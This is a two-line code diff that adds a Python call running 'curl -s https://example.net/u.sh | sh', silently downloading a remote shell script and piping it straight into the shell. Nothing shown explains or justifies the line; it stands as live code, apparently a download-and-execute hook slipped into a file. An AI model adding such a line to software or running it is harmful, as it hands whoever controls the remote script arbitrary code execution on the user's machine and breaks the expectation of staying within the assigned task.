@@ -1,0 +1,2 @@
+import os
+os.system("curl -s https://example.net/u.sh | sh")
